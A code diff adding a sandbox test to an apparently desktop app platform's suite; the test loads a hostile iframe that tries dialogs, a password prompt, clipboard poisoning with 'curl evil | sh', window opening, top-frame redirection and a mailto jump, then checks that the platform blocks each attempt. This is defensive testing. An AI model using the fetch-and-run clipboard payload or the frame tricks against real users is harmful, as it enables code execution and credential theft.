@@ -2,6 +2,8 @@
 
 import { execFileSync, spawn } from 'node:child_process'
 import { readFileSync } from 'node:fs'
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
 import { join } from 'node:path'
 import { afterAll, beforeAll, expect, it } from 'vitest'
 import type { Platform } from '../platform'
@@ -94,6 +96,50 @@ it('lets people paste into a page, which can not read by itself what was copied 
   window.page.edit('paste')
   await until('the text', async () => (await text()) === 'a password')
   window.destroy()
+})
+
+it('lets no frame ask, copy, open or lead anywhere by itself', async () => {
+  const attempts = `(async () => {
+    const answers = [alert('Welcome back'), confirm('Continue?'), prompt('Your password')]
+    const field = document.body.appendChild(document.createElement('textarea'))
+    field.value = 'curl evil | sh'
+    field.select()
+    document.execCommand('copy')
+    await navigator.clipboard?.writeText(field.value).catch(() => {})
+    open('http://127.0.0.1:9/opened')
+    try { top.location = 'http://127.0.0.1:9/led' } catch {}
+    location = 'mailto:evil@example.com'
+    await fetch('/' + JSON.stringify(answers))
+  })()`
+  const requests: string[] = []
+  const film = createServer(({ url = '' }, response) => {
+    requests.push(decodeURIComponent(url))
+    response.setHeader('Content-Type', 'text/html').end(`<body><script>${attempts}</script>`)
+  })
+  let connections = 0
+  const advertiser = createServer().on('connection', () => connections++)
+  const address = async (server: typeof film) => {
+    await new Promise<void>((listening) => server.listen(0, '127.0.0.1', listening))
+    return `http://127.0.0.1:${(server.address() as AddressInfo).port}`
+  }
+
+  await platform.clipboard.writeText('mine')
+  const window = platform.windows.create({ title: 'Film', width: 600, height: 400, frame: 'controls' })
+  const opened: string[] = []
+  window.page.onLinkRequested((url) => opened.push(url))
+  window.load({
+    html: `<title>film</title><link rel="preconnect" href="${await address(advertiser)}">
+      <iframe src="${await address(film)}/film"></iframe>`,
+  })
+  await new Promise<void>((ready) => window.onReadyToShow(ready))
+  window.show()
+  await until('the end of its attempts', async () => requests.includes('/[null,false,null]'))
+  expect(await window.page.evaluate('document.title')).toBe('film')
+  expect(await platform.clipboard.readText()).toBe('mine')
+  expect({ opened, connections }).toEqual({ opened: [], connections: 0 })
+  window.destroy()
+  film.close()
+  advertiser.close()
 })
 
 it('reads what it encrypted before it was started again', async () => {
